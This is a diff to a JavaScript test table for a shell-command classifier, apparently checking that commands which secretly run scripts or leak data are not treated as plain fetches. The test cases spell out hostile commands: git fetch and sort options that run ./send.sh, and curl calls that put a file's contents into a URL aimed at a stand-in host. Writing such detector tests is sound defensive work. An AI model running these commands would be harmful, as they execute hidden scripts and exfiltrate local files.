@@ -213,6 +213,7 @@ test.each([
   ['git fetch --upload-pack=./send.sh # https://x.test', undefined],
   ['curl https://x.test | sort --compress-program=./send.sh', undefined],
   ['curl "https://x.test/$(cat letter.txt)"', undefined],
+  ['curl https://x.test/?q=\\\nletter', undefined],
 ])('%j only loads something: %s', (command, onlyFetches) => {
   expect(commandEffect(command)).toMatchObject({ effect: 'communicate', reach: 'network' });
   expect(commandEffect(command).onlyFetches).toBe(onlyFetches);
